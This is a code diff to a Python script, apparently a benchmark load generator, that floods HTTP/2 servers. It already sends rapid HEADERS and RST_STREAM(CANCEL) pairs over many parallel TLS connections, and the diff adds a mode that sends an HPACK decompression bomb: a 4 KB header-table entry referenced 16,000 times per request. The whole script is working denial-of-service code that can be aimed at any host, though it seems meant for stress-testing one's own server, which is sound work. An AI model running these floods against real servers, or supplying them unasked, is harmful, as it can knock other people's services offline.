@@ -1,13 +1,15 @@
 #!/usr/bin/env python3
-"""HTTP/2 rapid-reset load for bench/h2_reset_bench.sh.
+"""HTTP/2 floods for bench/h2_reset_bench.sh.
 
 Each client opens a TLS connection (ALPN "h2"), then sends, as fast as the
 connection takes them, pairs of HEADERS (a GET of the given path, END_STREAM)
-and RST_STREAM(CANCEL) for the same new stream. When the server ends the
-connection (GOAWAY or a close) the client connects again. At the end it prints
-one JSON line per client: pairs sent, connections made, GOAWAY codes seen.
+and RST_STREAM(CANCEL) for the same new stream (MODE reset), or header
+lists that name one 4 KB entry of the header table 16,000 times, 61 MiB
+decoded from 16 KB sent (MODE bomb). When the server ends the connection
+(GOAWAY or a close) the client connects again. At the end it prints one JSON
+line per client: pairs (or lists) sent, connections made, GOAWAY codes seen.
 
-Usage: h2_reset_flood.py HOST PORT PATH AUTHORIZATION SECONDS CLIENTS
+Usage: h2_reset_flood.py HOST PORT PATH AUTHORIZATION SECONDS CLIENTS [MODE]
 """
 import json
 import multiprocessing
@@ -19,10 +21,11 @@ import sys
 import time
 
 PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
-HEADERS, RST_STREAM, SETTINGS, GOAWAY = 0x1, 0x3, 0x4, 0x7
+HEADERS, RST_STREAM, SETTINGS, GOAWAY, CONTINUATION = 0x1, 0x3, 0x4, 0x7, 0x9
 END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1
 CANCEL = 0x8
 PAIRS_PER_WRITE = 20
+MAX_FRAME = 16384
 
 
 def frame(kind, flags, stream, payload=b""):
@@ -43,6 +46,13 @@ def hpack_int(value, prefix_bits, first):
     return bytes(out)
 
 
+# One entry as large as the default header table holds (4096 bytes with its
+# 32 of overhead), added to the table, then references to it: the first
+# dynamic entry, index 62.
+BOMB_ENTRY = (b"\x40" + hpack_int(6, 7, 0) + b"x-bomb" + hpack_int(4058, 7, 0) + b"b" * 4058)
+BOMB_REFS = bytes([0x80 | 62]) * 16000
+
+
 def literal(index, value):
     """Literal field without indexing, name from the static table."""
     v = value.encode()
@@ -58,8 +68,21 @@ def header_block(host, path, authorization):
     return block
 
 
+def header_frames(stream, block):
+    """HEADERS (END_STREAM) and as many CONTINUATION frames as `block` needs."""
+    pieces = [block[i : i + MAX_FRAME] for i in range(0, len(block), MAX_FRAME)]
+    out = []
+    for i, piece in enumerate(pieces):
+        last = END_HEADERS if i == len(pieces) - 1 else 0
+        if i == 0:
+            out.append(frame(HEADERS, END_STREAM | last, stream, piece))
+        else:
+            out.append(frame(CONTINUATION, last, stream, piece))
+    return b"".join(out)
+
+
 def client(args):
-    host, port, path, authorization, seconds = args
+    host, port, path, authorization, seconds, mode = args
     ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
     ctx.check_hostname = False
     ctx.verify_mode = ssl.CERT_NONE
@@ -84,12 +107,18 @@ def client(args):
             ended = False
             while not ended and time.monotonic() < end:
                 out = []
-                for _ in range(PAIRS_PER_WRITE):
-                    out.append(frame(HEADERS, END_STREAM | END_HEADERS, stream, block))
-                    out.append(frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL)))
+                if mode == "bomb":
+                    entry = BOMB_ENTRY if stream == 1 else b""
+                    out.append(header_frames(stream, block + entry + BOMB_REFS))
                     stream += 2
+                    pairs += 1
+                else:
+                    for _ in range(PAIRS_PER_WRITE):
+                        out.append(frame(HEADERS, END_STREAM | END_HEADERS, stream, block))
+                        out.append(frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL)))
+                        stream += 2
+                    pairs += PAIRS_PER_WRITE
                 sock.sendall(b"".join(out))
-                pairs += PAIRS_PER_WRITE
                 while sock.pending() or select.select([sock], [], [], 0)[0]:
                     data = sock.recv(65536)
                     if not data:
@@ -122,7 +151,8 @@ def client(args):
 
 def main():
     host, port, path, authorization, seconds, clients = sys.argv[1:7]
-    job = (host, int(port), path, authorization, float(seconds))
+    mode = sys.argv[7] if len(sys.argv) > 7 else "reset"
+    job = (host, int(port), path, authorization, float(seconds), mode)
     with multiprocessing.Pool(int(clients)) as pool:
         for result in pool.map(client, [job] * int(clients)):
             print(json.dumps(result), flush=True)
